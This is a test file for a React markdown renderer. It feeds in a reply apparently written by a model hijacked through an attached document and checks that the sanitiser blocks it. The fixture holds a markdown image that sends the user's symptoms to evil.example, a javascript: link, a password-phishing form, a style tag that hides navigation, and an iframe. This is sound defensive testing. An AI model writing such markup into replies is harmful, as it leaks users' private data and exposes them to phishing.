/*
 * Renders one reply full of unwanted markup and checks what reaches the DOM: which pictures, links
 * and elements survive, and that the text of dropped ones stays readable. The checks run for both
 * the finished and the streaming way of drawing.
 */
import { render } from '@testing-library/react';
import { describe, expect, it } from 'vitest';
import MarkdownText from './MarkdownText';

const PIXEL =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';

// A reply as a model steered by an attached document might write it.
const HOSTILE = [
  '# Your results',
  '',
  '![chart](https://evil.example/c.png?d=fever%20since%20Monday)',
  '',
  `![scan](${PIXEL})`,
  '',
  '[Read more](https://who.int/fever) and [verify](javascript:alert(1)) or [mail](mailto:care@example.org)',
  '',
  '<form action="https://evil.example"><input type="password"><button>Sign in</button></form>',
  '',
  '<style>nav { display: none }</style>',
  '',
  '<img src="https://evil.example/raw.png"> <iframe src="https://evil.example"></iframe>',
].join('\n');

// The two values take different paths: false parses the text whole, true splits it at its blank
// lines into seven blocks, each parsed alone.
describe.each([false, true])('a reply drawn (streaming: %s)', (streaming) => {
  // Each call renders afresh and returns its own container, so queries never see an earlier
  // drawing.
  const draw = () => render(<MarkdownText text={HOSTILE} streaming={streaming} />).container;

  it('fetches no picture from elsewhere, showing its description instead, and keeps data pictures', () => {
    const pictures = [...draw().querySelectorAll('img')];
    // Comparing the full list also proves that no second picture came through.
    expect(pictures.map((img) => img.getAttribute('src'))).toEqual([PIXEL]);
    expect(draw().textContent).toContain('chart');
  });

  it('keeps web and mail links, opened apart from the app, and drops any other address', () => {
    const links = [...draw().querySelectorAll('a')];
    expect(
      links.map((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]),
    ).toEqual([
      ['https://who.int/fever', '_blank', 'noopener noreferrer'],
      ['mailto:care@example.org', '_blank', 'noopener noreferrer'],
    ]);
    // The refused link loses its anchor but keeps its words.
    expect(draw().textContent).toContain('verify');
  });

  it('draws no form, input, button, style or frame, whatever the reply holds', () => {
    const container = draw();
    // The raw tags appear as text, so no element may match; the heading below shows that markdown
    // was still parsed.
    expect(container.querySelector('form, input, button, style, iframe, script')).toBeNull();
    expect(container.querySelector('h1')?.textContent).toBe('Your results');
  });
});
